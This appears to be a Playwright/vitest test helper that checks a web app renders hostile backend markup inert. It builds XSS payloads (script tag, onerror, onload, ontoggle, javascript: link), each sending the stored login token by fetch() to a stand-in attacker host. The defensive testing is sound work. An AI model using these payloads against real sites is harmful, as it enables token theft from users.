// Markup a hostile backend (or a tampered store) could hand the app, and the proof that it stayed
// inert: nothing ran (no dialog, no global, no request to the attacker) and nothing of it is shown.
import { expect } from 'vitest';
import type { Locator, Page } from 'playwright-core';

const ATTACKER = 'http://attacker.invalid';
/** The link of the markup that would run script when tapped. */
export const HOSTILE_LINK = '查看详情';

// every way in tries all three: a dialog, a global of the page, a request carrying the login
const run = (mark: number) =>
  `window.__ran=${mark};alert(${mark});fetch('${ATTACKER}/${mark}?'+localStorage.getItem('token'))`;

/** `lead` as a paragraph, followed by a script, a handler of each kind that fires by itself, and a javascript: link. */
export function hostileHtml(lead: string): string {
  return (
    `<p>${lead}</p>` +
    `<img src="/nowhere.png" onerror="${run(1)}">` +
    `<script>${run(2)}</script>` +
    `<svg onload="${run(3)}"><circle r="4"></circle></svg>` +
    `<details open ontoggle="${run(4)}"><summary>说明</summary>详见下文</details>` +
    `<a href="javascript:${run(5)}">${HOSTILE_LINK}</a>`
  );
}

export interface RunWatch {
  dialogs: string[];
  requests: string[];
}

/** Records, from now on, every dialog the page opens and every request it sends to the attacker. */
export function watchForRuns(page: Page): RunWatch {
  const watch: RunWatch = { dialogs: [], requests: [] };
  page.on('dialog', (d) => {
    watch.dialogs.push(d.message());
    void d.dismiss();
  });
  page.on('request', (r) => {
    if (r.url().startsWith(ATTACKER)) watch.requests.push(r.url());
  });
  return watch;
}

/**
 * Taps the markup's link, lets its picture fail to load (so a handler left in place would have
 * run by then), and checks that nothing ran and `shown` holds no script, handler or javascript:
 * address.
 */
export async function expectInert(page: Page, shown: Locator, watch: RunWatch): Promise<void> {
  await shown.getByText(HOSTILE_LINK, { exact: true }).click();
  await expect
    .poll(() => shown.locator('img').evaluateAll((imgs) => imgs.every((i) => (i as HTMLImageElement).complete)))
    .toBe(true);
  expect(await page.evaluate(() => (window as { __ran?: number }).__ran)).toBeUndefined();
  expect(watch).toEqual({ dialogs: [], requests: [] });
  const left = await shown.evaluate((root) =>
    [...root.querySelectorAll('*')].flatMap((el) => [
      ...(el.localName === 'script' ? ['<script>'] : []),
      ...[...el.attributes]
        .filter((a) => /^on/i.test(a.name) || /^\s*javascript:/i.test(a.value))
        .map((a) => `${el.tagName.toLowerCase()} ${a.name}="${a.value}"`),
    ]),
  );
  expect(left).toEqual([]);
}
